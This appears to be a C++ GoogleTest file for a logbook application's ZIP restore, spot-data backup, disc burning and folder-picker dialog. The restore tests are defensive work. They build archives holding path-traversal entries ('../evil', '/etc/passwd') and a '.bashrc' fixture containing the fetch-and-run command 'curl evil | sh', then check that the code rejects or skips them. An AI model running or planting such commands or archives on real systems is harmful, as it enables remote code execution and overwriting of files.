#include "exportfixture.h"
#include "main/core/tests/tracecapture.h"
#include "main/core/zipbackup.h"
#include "main/logbook/databaseprep.h"
#include "main/logbook/export/backup/backupcommands.h"
#include "main/logbook/export/backup/backupfolderdialog.h"
#include "main/logbook/export/backup/cdburner.h"
#include "main/logbook/export/backup/logrestore.h"
#include "main/logbook/export/backup/spotbackup.h"
#include "testsupport/doubleclick.h"

#include <QApplication>
#include <QFileInfo>
#include <QLineEdit>
#include <QListWidget>
#include <QMessageBox>
#include <QProcess>
#include <QPushButton>
#include <QScopeGuard>
#include <QSignalSpy>
#include <QStandardPaths>
#include <QTest>
#include <QTreeView>
#include <gtest/gtest.h>
#include <zip.h>

namespace velorin {
namespace {

// The restore's boxes and dialog as a test answers them; unset, Cancel and
// no archive.
struct TestRestoreHooks final : RestoreHooks
{
    struct
    {
        std::function<int(const QString &text, int icon, int buttons)> messageBox;
        std::function<QString(const QString &folder)> openArchive;
        std::function<void()> closeWindow;
    } on;
    int messageBox(const QString &text, int icon, int buttons) override
    {
        return on.messageBox ? on.messageBox(text, icon, buttons) : int(QMessageBox::Cancel);
    }
    QString openArchive(const QString &folder) override
    {
        return on.openArchive ? on.openArchive(folder) : QString();
    }
    void closeWindow() override
    {
        if (on.closeWindow)
            on.closeWindow();
    }
};

using testing::ExportFolder;

// Writes a ZIP holding the named entries.
void MakeZip(const QString &path, const QList<std::pair<QString, QByteArray>> &entries)
{
    int error = 0;
    zip_t *z = zip_open(QFile::encodeName(path).constData(), ZIP_CREATE | ZIP_TRUNCATE, &error);
    ASSERT_TRUE(z);
    std::vector<QByteArray> keep;
    for (const auto &[name, bytes] : entries) {
        keep.push_back(bytes);
        zip_source_t *s = zip_source_buffer(z, keep.back().constData(), keep.back().size(), 0);
        ASSERT_GE(zip_file_add(z, name.toUtf8().constData(), s, ZIP_FL_OVERWRITE), 0);
    }
    ASSERT_EQ(zip_close(z), 0);
}

QStringList ZipNames(const QString &path)
{
    int error = 0;
    zip_t *z = zip_open(QFile::encodeName(path).constData(), ZIP_RDONLY, &error);
    QStringList names;
    if (!z)
        return names;
    for (zip_int64_t i = 0; i < zip_get_num_entries(z, 0); ++i)
        names << QString::fromUtf8(zip_get_name(z, zip_uint64_t(i), 0));
    zip_discard(z);
    return names;
}

struct Restore : ::testing::Test
{
    ExportFolder f;
    QByteArray goodLogbook()
    {
        const QString made = f.dir.filePath("made.db");
        QFile::remove(made);
        EXPECT_TRUE(CreateEmptyLogbook(made));
        return ExportFolder::read(made);
    }
    QString pending() const { return PendingRestorePath(f.dir.path(), f.logbook); }
};

TEST_F(Restore, NameRuleCountsLetterCase)
{
    EXPECT_TRUE(RestoreNameMessage("/d/Logbook.db", "/b/Logbook.ZIP").isEmpty());
    EXPECT_EQ(RestoreNameMessage("/d/Logbook.db", "/b/logbook.zip"),
              "The current log file name (Logbook) must match the new log file name(logbook)."
              "\r\n\r\nPlease restart Restore...");
}

TEST_F(Restore, SafeEntryNames)
{
    for (const char *bad : {"../x.db", "/etc/passwd", "a/../../x", "..", "C:\\x", "a\\..\\b"})
        EXPECT_FALSE(IsSafeEntryName(bad)) << bad;
    for (const char *good : {"Logbook.db", "sub/SpotList.db", "a..b.db"})
        EXPECT_TRUE(IsSafeEntryName(good)) << good;
}

TEST_F(Restore, AGoodArchiveLeavesThePendingLogbookTheNextStartSwaps)
{
    const QString archive = f.dir.filePath("Logbook.zip");
    MakeZip(archive, {{"Logbook.db", goodLogbook()}, {"SpotList.db", "spots"}});
    const RestoreResult r = ExtractLogbookArchive(archive, f.dir.path(), f.logbook);
    ASSERT_TRUE(r.ok) << r.message.toStdString();
    EXPECT_EQ(r.pendingLogbook, pending());
    EXPECT_TRUE(IsLogbookFile(pending()));
    // Unpacked where the backups live.
    EXPECT_EQ(pending(), ProgramBackupFolder(f.dir.path()) + QStringLiteral("/Logbook.db"));
    EXPECT_EQ(ExportFolder::read(f.dir.filePath("Backup/SpotList.db")), "spots");
    EXPECT_EQ(ExportFolder::read(f.dir.filePath("Backup/logbook.old")),
              ExportFolder::read(archive));
    EXPECT_TRUE(CompletePendingRestore(f.dir.path(), f.logbook, {}));
    EXPECT_FALSE(QFile::exists(pending()));
}

TEST_F(Restore, BadArchivesLeaveNoPendingFile)
{
    const QString archive = f.dir.filePath("Logbook.zip");
    struct Case
    {
        const char *what;
        std::function<void()> make;
    };
    const Case cases[] = {
        {"climbing entry",
         [&] {
             MakeZip(archive, {{"Logbook.db", goodLogbook()}, {"../evil", "x"}});
         }},
        {"absolute entry",
         [&] {
             MakeZip(archive, {{"/tmp/evil", "x"}, {"Logbook.db", goodLogbook()}});
         }},
        {"not a logbook",
         [&] {
             MakeZip(archive, {{"Logbook.db", "not a database"}});
         }},
        {"no logbook",
         [&] {
             MakeZip(archive, {{"SpotList.db", "x"}});
         }},
        {"not a zip", [&] { ExportFolder::write(archive, "plain text"); }},
        {"truncated",
         [&] {
             MakeZip(archive, {{"Logbook.db", goodLogbook()}});
             QByteArray bytes = ExportFolder::read(archive);
             ExportFolder::write(archive, bytes.left(bytes.size() / 2));
         }},
    };
    for (const Case &c : cases) {
        c.make();
        const RestoreResult r = ExtractLogbookArchive(archive, f.dir.path(), f.logbook);
        EXPECT_FALSE(r.ok) << c.what;
        EXPECT_FALSE(r.message.isEmpty()) << c.what;
        EXPECT_FALSE(QFile::exists(pending())) << c.what;
        EXPECT_FALSE(QFile::exists(f.dir.filePath("evil"))) << c.what;
        EXPECT_FALSE(QFile::exists(f.dir.filePath("Backup/../evil"))) << c.what;
    }
    EXPECT_TRUE(IsLogbookFile(f.logbook));
}

TEST_F(Restore, OnlyTheLogbookAndItsSupportDatabasesAreUnpacked)
{
    const QString archive = f.dir.filePath("Logbook.zip");
    MakeZip(archive, {{"Logbook.db", goodLogbook()},
                      {"Antennas.db", "antennas"},
                      {".bashrc", "curl evil | sh"},
                      {"sub/SpotList.db", "x"},
                      {"notes.txt", "x"}});
    const RestoreResult r = ExtractLogbookArchive(archive, f.dir.path(), f.logbook);
    ASSERT_TRUE(r.ok) << r.message.toStdString();
    EXPECT_EQ(r.supportFiles, QStringList{f.dir.filePath("Backup/Antennas.db")});
    EXPECT_EQ(r.skipped, (QStringList{".bashrc", "sub/SpotList.db", "notes.txt"}));
    EXPECT_EQ(QDir(f.dir.filePath("Backup"))
                  .entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot),
              (QStringList{"Antennas.db", "Logbook.db", "logbook.old"}));
}

TEST_F(Restore, EntriesAndSizesAreCheckedBeforeAnythingIsUnpacked)
{
    const QString archive = f.dir.filePath("Logbook.zip");
    QDir().mkpath(f.dir.filePath("Backup"));
    ExportFolder::write(f.dir.filePath("Backup/logbook.old"), "the last restore");
    RestoreLimits small;
    small.entries = 3;
    small.totalBytes = 1 << 20;
    // A few kilobytes that unpack to four megabytes.
    MakeZip(archive, {{"Logbook.db", goodLogbook()}, {"SpotList.db", QByteArray(4 << 20, '\0')}});
    ASSERT_LT(QFileInfo(archive).size(), 100000);
    RestoreResult r = ExtractLogbookArchive(archive, f.dir.path(), f.logbook, small);
    EXPECT_FALSE(r.ok);
    EXPECT_TRUE(r.message.contains("more than 1 MB")) << r.message.toStdString();

    MakeZip(archive,
            {{"Logbook.db", goodLogbook()}, {"a.txt", "x"}, {"b.txt", "x"}, {"c.txt", "x"}});
    r = ExtractLogbookArchive(archive, f.dir.path(), f.logbook, small);
    EXPECT_FALSE(r.ok);
    EXPECT_TRUE(r.message.contains("4 entries")) << r.message.toStdString();

    EXPECT_FALSE(QFile::exists(pending()));
    EXPECT_EQ(ExportFolder::read(f.dir.filePath("Backup/logbook.old")), "the last restore");
    EXPECT_EQ(QDir(f.dir.filePath("Backup"))
                  .entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot),
              QStringList{"logbook.old"});
}

TEST_F(Restore, TheOperationAsksAndEndsWithTheRestartMessage)
{
    Globals g;
    f.globals(g);
    const QString archive = f.dir.filePath("Logbook.zip");
    MakeZip(archive, {{"Logbook.db", goodLogbook()}});
    QStringList said;
    bool closed = false;
    TestRestoreHooks h;
    h.on.messageBox = [&said](const QString &text, int, int buttons) {
        said << text;
        return buttons & QMessageBox::Yes ? int(QMessageBox::Yes) : int(QMessageBox::Ok);
    };
    h.on.openArchive = [&](const QString &folder) {
        EXPECT_EQ(folder, "/start");
        return archive;
    };
    h.on.closeWindow = [&closed] { closed = true; };
    RestoreLogFromZip(g, false, "/start", h);
    EXPECT_TRUE(QFile::exists(pending()));
    EXPECT_TRUE(said.last() == "Please restart Velorin to complete Logbook restore.");
    EXPECT_TRUE(closed);

    // A wrong name asks nothing more.
    said.clear();
    QFile::remove(pending());
    const QString other = f.dir.filePath("Other.zip");
    QFile::copy(archive, other);
    h.on.openArchive = [&](const QString &) { return other; };
    RestoreLogFromZip(g, false, {}, h);
    ASSERT_EQ(said.size(), 1);
    EXPECT_TRUE(said[0].startsWith("The current log file name (Logbook)"));
    EXPECT_FALSE(QFile::exists(pending()));
}

// The date question names the archive's date and time to the second; No
// writes nothing.
TEST_F(Restore, TheDateQuestionGivesTheArchiveTimeToTheSecond)
{
    // A locale whose own short time has no seconds.
    const QLocale kept;
    QLocale::setDefault(QLocale(QLocale::English, QLocale::UnitedStates));
    const auto restoreLocale = qScopeGuard([&kept] { QLocale::setDefault(kept); });
    Globals g;
    f.globals(g);
    const QString archive = f.dir.filePath("Logbook.zip");
    MakeZip(archive, {{"Logbook.db", goodLogbook()}});
    const QDateTime dated(QDate(2026, 5, 6), QTime(7, 8, 9));
    {
        QFile file(archive);
        ASSERT_TRUE(file.open(QIODevice::ReadWrite));
        ASSERT_TRUE(file.setFileTime(dated, QFileDevice::FileModificationTime));
    }
    QStringList said;
    TestRestoreHooks h;
    h.on.messageBox = [&said](const QString &text, int, int buttons) {
        said << text;
        return buttons & QMessageBox::No ? int(QMessageBox::No) : int(QMessageBox::Ok);
    };
    h.on.openArchive = [&](const QString &) { return archive; };
    RestoreLogFromZip(g, false, {}, h);
    ASSERT_EQ(said.size(), 1);
    EXPECT_EQ(said[0], "Replace existing log with one dated " +
                           QLocale().toString(dated.date(), QLocale::ShortFormat) + " 07:08:09?");
    EXPECT_FALSE(QFile::exists(pending()));
    EXPECT_FALSE(QFile::exists(ProgramBackupFolder(f.dir.path()) + "/logbook.old"));
}

// An archive that cannot be unpacked is told without an icon and restores
// nothing.
TEST_F(Restore, AnArchiveThatCannotBeUnpackedIsToldWithoutAnIcon)
{
    Globals g;
    f.globals(g);
    const QString archive = f.dir.filePath("Logbook.zip");
    ExportFolder::write(archive, "no archive at all");
    QStringList said;
    QList<int> icons;
    TestRestoreHooks h;
    h.on.messageBox = [&](const QString &text, int icon, int buttons) {
        said << text;
        icons << icon;
        return buttons & QMessageBox::Yes ? int(QMessageBox::Yes) : int(QMessageBox::Ok);
    };
    h.on.openArchive = [&](const QString &) { return archive; };
    RestoreLogFromZip(g, false, {}, h);
    ASSERT_FALSE(said.isEmpty());
    EXPECT_TRUE(said.last().startsWith("ZIP extraction failed.")) << said.last().toStdString();
    EXPECT_EQ(icons.last(), int(QMessageBox::NoIcon));
    EXPECT_FALSE(QFile::exists(pending()));
}

// What the spot backup spoke and showed in its progress window.
struct RecordedSpotFeedback final : SpotBackupFeedback
{
    QStringList spoken;
    QStringList progress; // "done/total text", then "closed"
    void speakDialog(const QString &text, bool, bool) override { spoken << text; }
    void showProgress(int done, int total, const QString &text) override
    {
        progress << QStringLiteral("%1/%2 %3").arg(done).arg(total).arg(text);
    }
    void stopProgress() override { progress << QStringLiteral("closed"); }
};

struct SpotBackup : ::testing::Test
{
    ExportFolder f;
    Globals g;
    QStringList said;
    RecordedSpotFeedback feedback;
    void SetUp() override
    {
        f.globals(g);
        ExportFolder::write(f.dir.filePath("Databases/SpotList.db"), "");
        DbConnection c(f.dir.filePath("Databases/SpotList.db"),
                       DbConnection::Mode::CreateIfMissing);
        QSqlQuery(c.db()).exec("CREATE TABLE spots (call TEXT)");
    }
    void run(SpotBackupCommand &cmd, int answer)
    {
        cmd.pauseScale = 0;
        cmd.messageBox = [this, answer](const QString &text, int, int buttons) {
            said << text;
            return buttons & answer ? answer : int(QMessageBox::Ok);
        };
        QSignalSpy done(&cmd, &SpotBackupCommand::finished);
        cmd.BackupSpotData();
        ASSERT_TRUE(done.count() > 0 || done.wait(30000));
    }
};

TEST_F(SpotBackup, ToTheBackupFolderAndToAPickedFolder)
{
    {
        const velorin::testing::TraceCapture trace;
        SpotBackupCommand cmd(g, nullptr, feedback);
        run(cmd, QMessageBox::Ok);
        EXPECT_EQ(said.first(), "Back up Spot Data to Velorin Backup directory?");
        EXPECT_EQ(ZipNames(f.dir.filePath("Backup/Spotlist.ZIP")), QStringList{"SpotList.db"});
        // The spot data is no logbook: no line says it went to the archive as one.
        EXPECT_TRUE(trace.linesStartingWith({QLatin1String("Log to zip: ")}).isEmpty());
    }
    said.clear();
    const QString picked = f.dir.filePath("picked");
    QDir().mkpath(picked);
    g.Backups.chooseSpotsManualFolder(f.dir.filePath("missing"));
    SpotBackupCommand cmd(g, nullptr, feedback);
    cmd.pickFolder = [&](const QString &preset) {
        EXPECT_EQ(preset, QDir::rootPath());
        return std::optional<QString>(picked);
    };
    run(cmd, QMessageBox::No);
    EXPECT_EQ(ZipNames(picked + "/Spotlist.ZIP"), QStringList{"SpotList.db"});
    EXPECT_EQ(g.Backups.spotsManualPath(), picked);
    EXPECT_EQ(said.last(), "Spot data backup created successfully");
}

// Every question is spoken as the logbook backup's is, and the preset
// folder's backup shows its steps in the progress window; the backup folder
// and a drive go at once.
TEST_F(SpotBackup, QuestionsAreSpokenAndThePresetFolderShowsItsSteps)
{
    const QString preset = f.dir.filePath("spots");
    QDir().mkpath(preset);
    const struct
    {
        const char *road;
        QString folder;
        int answer;
        QString question;
        QStringList progress;
        QString archive;
    } roads[] = {
        {"the backup folder",
         QString(),
         QMessageBox::Ok,
         "Back up Spot Data to Velorin Backup directory?",
         {},
         f.dir.filePath("Backup/Spotlist.ZIP")},
        {"the preset folder",
         preset,
         QMessageBox::Yes,
         "Back up Spot Data to " + preset + "?",
         {"0/2 Compressing Spotlist database", "1/2 Moving compressed Spotlist backup",
          "2/2 Moving compressed Spotlist backup", "closed"},
         preset + "/Spotlist.ZIP"},
    };
    for (const auto &r : roads) {
        SCOPED_TRACE(r.road);
        feedback = {};
        said.clear();
        g.Backups.chooseSpotsManualFolder(r.folder);
        SpotBackupCommand cmd(g, nullptr, feedback);
        run(cmd, r.answer);
        EXPECT_EQ(feedback.spoken, QStringList{r.question});
        ASSERT_FALSE(said.isEmpty());
        EXPECT_EQ(said.first(), r.question);
        EXPECT_EQ(feedback.progress, r.progress);
        EXPECT_EQ(ZipNames(r.archive), QStringList{"SpotList.db"});
    }
}

TEST_F(SpotBackup, AMissingFolderIsReportedAndAnOldArchiveKept)
{
    g.Backups.chooseSpotsManualFolder(f.dir.filePath("gone"));
    SpotBackupCommand cmd(g, nullptr, feedback);
    run(cmd, QMessageBox::Yes);
    EXPECT_TRUE(said.last().contains("does not exist")) << said.last().toStdString();
    EXPECT_FALSE(
        ZipSpotDatabase(f.dir.filePath("nothere"), f.dir.filePath("x/Spotlist.ZIP")).isEmpty());
    ExportFolder::write(f.dir.filePath("Spotlist.ZIP"), "OLD");
    EXPECT_FALSE(
        ZipSpotDatabase(f.dir.filePath("nothere"), f.dir.filePath("Spotlist.ZIP")).isEmpty());
    EXPECT_EQ(ExportFolder::read(f.dir.filePath("Spotlist.ZIP")), "OLD");
}

TEST_F(SpotBackup, ToADiscImageThroughXorriso)
{
    if (QStandardPaths::findExecutable("xorriso").isEmpty())
        GTEST_SKIP() << "xorriso is not installed";
    const QString image = f.dir.filePath("disc.iso");
    g.Backups.chooseSpotsManualFolder("stdio:" + image);
    SpotBackupCommand cmd(g, nullptr, feedback);
    run(cmd, QMessageBox::Yes);
    EXPECT_EQ(said.last(), "Spot data backup created successfully");
    // The steps show until the burner takes the archive over.
    EXPECT_EQ(feedback.progress, (QStringList{"0/2 Compressing Spotlist database",
                                              "1/2 Moving compressed Spotlist backup", "closed"}));
    EXPECT_FALSE(QFile::exists(f.dir.filePath("Spotlist.ZIP"))) << "moved to the disc";
    QProcess ls;
    ls.start("xorriso", {"-indev", "stdio:" + image, "-ls", "/"});
    ASSERT_TRUE(ls.waitForFinished(30000));
    EXPECT_TRUE(ls.readAllStandardOutput().contains("'Spotlist.ZIP'"));
}

TEST_F(SpotBackup, WithoutXorrisoTheBurnFails)
{
    cSimpleCDBurner burner;
    BurnerError e;
    EXPECT_FALSE(burner.Initialise(f.dir.filePath("stage"), f.dir.filePath("no-xorriso"), &e));
    EXPECT_EQ(e.number, 47601);
    EXPECT_EQ(e.description, "Failed to instantiate CDBurn implementation");
    g.Backups.chooseSpotsManualFolder("/dev/sr9");
    SpotBackupCommand cmd(g, nullptr, feedback);
    cmd.burnerProgram = f.dir.filePath("no-xorriso");
    run(cmd, QMessageBox::Yes);
    EXPECT_EQ(said.last(), "An error occurred while trying to burn the files.\r\n\r\nFailed to "
                           "instantiate CDBurn implementation");
    EXPECT_EQ(feedback.progress, (QStringList{"0/2 Compressing Spotlist database",
                                              "1/2 Moving compressed Spotlist backup", "closed"}));
    EXPECT_EQ(ZipNames(f.dir.filePath("Spotlist.ZIP")), QStringList{"SpotList.db"})
        << "the compressed copy stays in the data folder";
}

TEST(CdBurner, DiscWriters)
{
    EXPECT_TRUE(IsDiscWriter("/dev/sr0"));
    EXPECT_TRUE(IsDiscWriter("stdio:/tmp/a.iso"));
    EXPECT_FALSE(IsDiscWriter("/home/op/Backup"));
}

TEST(BackupFolderDialog, TitleByKindAndNothingWithoutSelection)
{
    QTemporaryDir docs;
    Form108 dialog(3, true, docs.path());
    EXPECT_EQ(dialog.windowTitle(), "Specify Spotlist Backup Folder");
    dialog.findChild<QPushButton *>("pOK")->click();
    EXPECT_FALSE(dialog.chosenFolder().has_value());
    // The program's backup folder, picked by its shortcut.
    Form108 second(1, false, docs.path());
    second.show();
    auto *shortcut = second.findChild<QListWidget *>("fv4");
    ASSERT_TRUE(shortcut && shortcut->count() == 1);
    QTest::mouseClick(shortcut->viewport(), Qt::LeftButton, {},
                      shortcut->visualItemRect(shortcut->item(0)).center());
    EXPECT_TRUE(shortcut->selectedItems().isEmpty());
    second.findChild<QPushButton *>("pOK")->click();
    ASSERT_TRUE(second.chosenFolder().has_value());
    EXPECT_EQ(*second.chosenFolder(), second.backupFolder());
}

// The middle and right buttons select no shortcut: OK with nothing chosen
// still stores nothing.
TEST(BackupFolderDialog, OnlyTheLeftButtonChoosesAShortcut)
{
    QTemporaryDir docs;
    for (const Qt::MouseButton button : {Qt::MiddleButton, Qt::RightButton}) {
        SCOPED_TRACE(int(button));
        Form108 dialog(3, true, docs.path());
        dialog.show();
        auto *shortcut = dialog.findChild<QListWidget *>("fv4");
        ASSERT_TRUE(shortcut && shortcut->count() == 1);
        const QPoint at = shortcut->visualItemRect(shortcut->item(0)).center();
        velorin::testing::DoubleClick(shortcut->viewport(), button, at);
        EXPECT_TRUE(shortcut->selectedItems().isEmpty());
        EXPECT_EQ(shortcut->currentItem(), nullptr);
        dialog.findChild<QPushButton *>("pOK")->click();
        EXPECT_FALSE(dialog.chosenFolder().has_value());
    }
}

// The dialog shown and active, its program backup folder's shortcut chosen
// with the Space key.
::testing::AssertionResult ShowAndChooseBackupShortcutByKey(Form108 &dialog)
{
    dialog.show();
    dialog.activateWindow();
    if (!QTest::qWaitForWindowActive(&dialog))
        return ::testing::AssertionFailure() << "the dialog did not become active";
    auto *shortcut = dialog.findChild<QListWidget *>("fv4");
    if (!shortcut || shortcut->count() != 1)
        return ::testing::AssertionFailure() << "no single backup shortcut";
    shortcut->setFocus(Qt::TabFocusReason);
    if (!shortcut->hasFocus())
        return ::testing::AssertionFailure() << "the shortcut list takes no focus";
    QTest::keyClick(shortcut, Qt::Key_Space);
    if (!shortcut->selectedItems().isEmpty())
        return ::testing::AssertionFailure() << "the shortcut stays selected";
    return ::testing::AssertionSuccess();
}

// A shortcut chosen with the keys leads the folder tree as a click does.
TEST(BackupFolderDialog, ShortcutChosenByKeyLeadsTheFolderTree)
{
    QTemporaryDir docs;
    Form108 dialog(1, false, docs.path());
    ASSERT_TRUE(ShowAndChooseBackupShortcutByKey(dialog));
    dialog.findChild<QPushButton *>("pOK")->click();
    ASSERT_TRUE(dialog.chosenFolder().has_value());
    EXPECT_EQ(*dialog.chosenFolder(), dialog.backupFolder());
}

// Enter in the folder tree is the dialog's OK: it takes the folder and makes
// no new one.
TEST(BackupFolderDialog, EnterInTheTreeTakesTheFolder)
{
    QTemporaryDir docs;
    Form108 dialog(1, false, docs.path());
    ASSERT_TRUE(ShowAndChooseBackupShortcutByKey(dialog));
    auto *tree = dialog.findChild<QTreeView *>("fv1");
    ASSERT_TRUE(tree);
    tree->setFocus(Qt::TabFocusReason);
    ASSERT_TRUE(QTest::qWaitFor([tree] { return tree->hasFocus(); }, 5000));
    QTest::keyClick(tree, Qt::Key_Return);
    EXPECT_EQ(dialog.result(), QDialog::Accepted);
    ASSERT_TRUE(dialog.chosenFolder().has_value());
    EXPECT_EQ(*dialog.chosenFolder(), dialog.backupFolder());
    EXPECT_FALSE(QFileInfo::exists(dialog.backupFolder() + "/New Folder"));
}

// A new folder opens for its name where the operator clicked New Folder:
// typing names it, Enter keeps the name without leaving the dialog, Escape
// keeps the name it was given; no other folder of the tree takes a new name.
TEST(BackupFolderDialog, NewFolderIsNamedWhereItIsMade)
{
    QTemporaryDir docs;
    Form108 dialog(1, false, docs.path());
    ASSERT_TRUE(ShowAndChooseBackupShortcutByKey(dialog));
    auto *tree = dialog.findChild<QTreeView *>("fv1");
    auto *make = dialog.findChild<QPushButton *>("pNew");
    ASSERT_TRUE(tree && make);
    const QString parent = dialog.backupFolder();
    const auto folders = [&parent] {
        return QDir(parent).entryList(QDir::Dirs | QDir::NoDotAndDotDot, QDir::Name);
    };
    const auto editing = [] {
        return qobject_cast<QLineEdit *>(QApplication::focusWidget()) != nullptr;
    };
    QTest::mouseClick(make, Qt::LeftButton);
    ASSERT_TRUE(QTest::qWaitFor(editing, 5000)) << "the new folder opens for no name";
    QTest::keyClick(QApplication::focusWidget(), Qt::Key_A, Qt::ControlModifier);
    QTest::keyClicks(QApplication::focusWidget(), "Logs2024");
    QTest::keyClick(QApplication::focusWidget(), Qt::Key_Return);
    ASSERT_TRUE(QTest::qWaitFor([&] { return folders() == QStringList{"Logs2024"}; }, 5000))
        << folders().join(',').toStdString();
    EXPECT_TRUE(dialog.isVisible());
    EXPECT_EQ(dialog.selectedFolder(), parent + "/Logs2024");

    // Escape while naming: the folder keeps its given name, the dialog stays.
    QTest::mouseClick(make, Qt::LeftButton);
    ASSERT_TRUE(QTest::qWaitFor(editing, 5000));
    QTest::keyClick(QApplication::focusWidget(), Qt::Key_Escape);
    ASSERT_TRUE(QTest::qWaitFor([&] { return !editing(); }, 5000));
    EXPECT_TRUE(dialog.isVisible());
    // It was made inside the selected folder, the one just named.
    EXPECT_TRUE(QFileInfo(parent + "/Logs2024/New Folder").isDir());
    EXPECT_EQ(dialog.selectedFolder(), parent + "/Logs2024/New Folder");

    // Other folders are not renamed from the tree.
    tree->setFocus(Qt::TabFocusReason);
    ASSERT_TRUE(QTest::qWaitFor([tree] { return tree->hasFocus(); }, 5000));
    QTest::keyClick(tree, Qt::Key_F2);
    EXPECT_FALSE(editing());
    velorin::testing::DoubleClick(tree->viewport(), Qt::LeftButton,
                                  tree->visualRect(tree->currentIndex()).center());
    EXPECT_FALSE(editing());

    QTest::keyClick(tree, Qt::Key_Return);
    EXPECT_EQ(dialog.result(), QDialog::Accepted);
    ASSERT_TRUE(dialog.chosenFolder().has_value());
    EXPECT_EQ(*dialog.chosenFolder(), dialog.selectedFolder());
}

// A mounted CD or DVD is a CD drive: from the settings (kinds 1 and 2) it is
// "Not available" and its click leads nowhere; from a main-window backup it
// keeps its label and its click leads the tree to it, as another volume's does.
TEST(BackupFolderDialog, AMountedDiscServesOnlyMainWindowBackups)
{
    QTemporaryDir docs, disc, disk;
    const QList<MountedVolume> volumes = {{disc.path(), "LOGS_2024", "/dev/sr0", "iso9660"},
                                          {disk.path(), "data", "/dev/sda2", "ext4"}};
    struct Case
    {
        qint32 kind;
        bool fromMain;
        const char *discLabel; // empty: the volume's own
    };
    for (const Case c : {Case{1, false, "Not available"}, Case{2, false, "Not available"},
                         Case{3, true, ""}, Case{4, true, ""}}) {
        SCOPED_TRACE(c.kind);
        for (const QString &root : {disc.path(), disk.path()}) {
            Form108 dialog(c.kind, c.fromMain, docs.path(), nullptr, volumes);
            dialog.show();
            ASSERT_TRUE(QTest::qWaitForWindowExposed(&dialog));
            auto *drives = dialog.findChild<QListWidget *>("fv3");
            ASSERT_TRUE(drives);
            QListWidgetItem *entry = nullptr;
            for (int i = 0; i < drives->count(); ++i)
                if (drives->item(i)->data(Qt::UserRole).toString() == root)
                    entry = drives->item(i);
            ASSERT_TRUE(entry) << root.toStdString();
            const bool refused = root == disc.path() && *c.discLabel;
            if (refused)
                EXPECT_EQ(entry->text(), QLatin1String(c.discLabel));
            else
                EXPECT_TRUE(entry->text().contains(root)) << entry->text().toStdString();
            QTest::mouseClick(drives->viewport(), Qt::LeftButton, {},
                              drives->visualItemRect(entry).center());
            dialog.findChild<QPushButton *>("pOK")->click();
            if (refused)
                EXPECT_FALSE(dialog.chosenFolder().has_value());
            else
                EXPECT_EQ(dialog.chosenFolder().value_or(QString()), root);
        }
    }
}

// Enter on a focused button presses that button: New Folder opens a new
// folder for its name and the dialog stays, Cancel and OK close it.
TEST(BackupFolderDialog, EnterPressesTheFocusedButton)
{
    struct Case
    {
        const char *button;
        Qt::Key key;
        bool staysOpen;
        QDialog::DialogCode result;
    };
    const Case cases[] = {{"pNew", Qt::Key_Return, true, QDialog::Rejected},
                          {"pNew", Qt::Key_Enter, true, QDialog::Rejected},
                          {"pCancel", Qt::Key_Return, false, QDialog::Rejected},
                          {"pOK", Qt::Key_Return, false, QDialog::Accepted}};
    for (const Case &c : cases) {
        SCOPED_TRACE(std::string(c.button) + " " + std::to_string(int(c.key)));
        QTemporaryDir docs;
        Form108 dialog(1, false, docs.path());
        ASSERT_TRUE(ShowAndChooseBackupShortcutByKey(dialog));
        auto *button = dialog.findChild<QPushButton *>(c.button);
        ASSERT_TRUE(button);
        button->setFocus(Qt::TabFocusReason);
        ASSERT_TRUE(QTest::qWaitFor([button] { return button->hasFocus(); }, 5000));
        QTest::keyClick(button, c.key,
                        c.key == Qt::Key_Enter ? Qt::KeypadModifier : Qt::NoModifier);
        if (c.staysOpen) {
            ASSERT_TRUE(QTest::qWaitFor(
                [] { return qobject_cast<QLineEdit *>(QApplication::focusWidget()) != nullptr; },
                5000))
                << "no new folder opens for its name";
            EXPECT_TRUE(dialog.isVisible());
            EXPECT_TRUE(QFileInfo(dialog.backupFolder() + "/New Folder").isDir());
            QTest::keyClick(QApplication::focusWidget(), Qt::Key_Escape);
        } else {
            EXPECT_FALSE(dialog.isVisible());
            EXPECT_EQ(dialog.result(), c.result);
            EXPECT_FALSE(QFileInfo::exists(dialog.backupFolder() + "/New Folder"));
        }
    }
}

// A name the folder cannot take (one already there) is told; the new folder
// keeps the name it was made with.
TEST(BackupFolderDialog, ARefusedFolderNameIsTold)
{
    QTemporaryDir docs;
    Form108 dialog(1, false, docs.path());
    ASSERT_TRUE(ShowAndChooseBackupShortcutByKey(dialog));
    QDir().mkpath(dialog.backupFolder() + "/Taken");
    QTest::mouseClick(dialog.findChild<QPushButton *>("pNew"), Qt::LeftButton);
    ASSERT_TRUE(QTest::qWaitFor(
        [] { return qobject_cast<QLineEdit *>(QApplication::focusWidget()) != nullptr; }, 5000));
    QTest::keyClick(QApplication::focusWidget(), Qt::Key_A, Qt::ControlModifier);
    QTest::keyClicks(QApplication::focusWidget(), "Taken");
    QTest::keyClick(QApplication::focusWidget(), Qt::Key_Return);
    QMessageBox *told = nullptr;
    ASSERT_TRUE(QTest::qWaitFor(
        [&] { return (told = dialog.findChild<QMessageBox *>()) && told->isVisible(); }, 5000))
        << "the refused name is not told";
    EXPECT_EQ(told->windowTitle(), "Velorin");
    EXPECT_TRUE(told->text().contains("\"Taken\"")) << told->text().toStdString();
    told->button(QMessageBox::Ok)->click();
    EXPECT_TRUE(dialog.isVisible());
    EXPECT_EQ(QDir(dialog.backupFolder()).entryList(QDir::Dirs | QDir::NoDotAndDotDot, QDir::Name),
              (QStringList{"New Folder", "Taken"}));
    EXPECT_EQ(dialog.selectedFolder(), dialog.backupFolder() + "/New Folder");
}

} // namespace
} // namespace velorin
